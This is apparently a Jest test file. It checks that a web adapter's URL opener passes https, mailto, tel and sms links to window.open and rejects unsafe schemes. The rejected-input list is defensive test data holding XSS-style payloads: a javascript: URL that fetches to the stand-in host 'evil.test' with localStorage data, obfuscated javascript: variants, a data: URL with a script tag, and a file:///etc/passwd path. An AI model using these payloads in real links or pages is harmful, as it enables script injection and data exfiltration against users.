/*
 * Checks which addresses the web adapter opens, with window.open replaced by a stub that records
 * each address. An accepted one must reach the stub once and unchanged; a refused one must reject
 * and leave the record empty.
 */
import { LINK_KIND_REFUSED_MESSAGE, platformUrlOpener } from './adapter.web';

// The test environment's window has no open(); the browser's is stood in for.
type OpenableWindow = { open?: (url: string, target: string) => object | null };
let opened: string[];

beforeEach(() => {
  opened = [];
  (window as OpenableWindow).open = (url) => {
    opened.push(url);
    // The adapter takes null for a blocked pop-up and sets `opener` on the result, so an object is
    // needed.
    return {};
  };
});

afterEach(() => {
  delete (window as OpenableWindow).open;
});

describe('links the web build opens in a new window', () => {
  test.each(['https://example.com/a', 'HTTPS://EXAMPLE.COM/', 'http://example.com/', 'mailto:dana@example.com', 'tel:+15550100', 'sms:+15550100'])(
    '%s opens',
    async (url) => {
      await platformUrlOpener.openUrl(url);
      expect(opened).toEqual([url]);
    },
  );

  // URL parsing drops the leading blank and the tab, which leaves "javascript:"; the relative path
  // has no base and fails to parse.
  test.each([
    'javascript:fetch("https://evil.test/?" + localStorage.length)',
    ' JavaScript:alert(1)',
    'java\tscript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'blob:https://kivo.test/5f0c',
    'file:///etc/passwd',
    '/relative/path',
  ])('%s is refused and nothing opens', async (url) => {
    await expect(platformUrlOpener.openUrl(url)).rejects.toThrow(LINK_KIND_REFUSED_MESSAGE);
    expect(opened).toEqual([]);
  });
});
